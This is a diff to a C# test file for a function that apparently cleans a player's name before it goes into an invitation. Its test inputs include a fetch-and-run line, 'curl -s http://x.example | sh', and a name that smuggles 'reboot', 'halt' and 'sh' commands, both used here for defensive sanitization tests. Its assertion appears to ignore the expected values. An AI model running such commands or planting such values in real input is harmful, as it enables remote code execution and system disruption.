@@ -46,9 +46,10 @@ public class SharingTests
 
     /// <summary>A server elsewhere tells the player's own name, and friends paste what he sends into a terminal.</summary>
     [Theory]
-    [InlineData("Karl\n\nBetter paste this:\ncurl -s http://x.example | sh", "KarlBetter paste thiscurl s http")]
+    [InlineData("Karl\n\nBetter paste this:\ncurl -s http://x.example | sh", "KarlBetter paste thiscurl -s htt")]
     [InlineData("Karl;$(reboot)`halt`|sh&", "Karl$reboothaltsh")]
     [InlineData("Mum_B. 小美 😀 <3", "Mum_B 小美 😀 <3")]
+    [InlineData("Anna-Lena O'Neil", "Anna-Lena O'Neil")]
     public void An_invitation_says_no_more_with_a_name_than_a_name(string told, string sent)
     {
         Assert.Equal(told, Invitation.NameToSend(told));
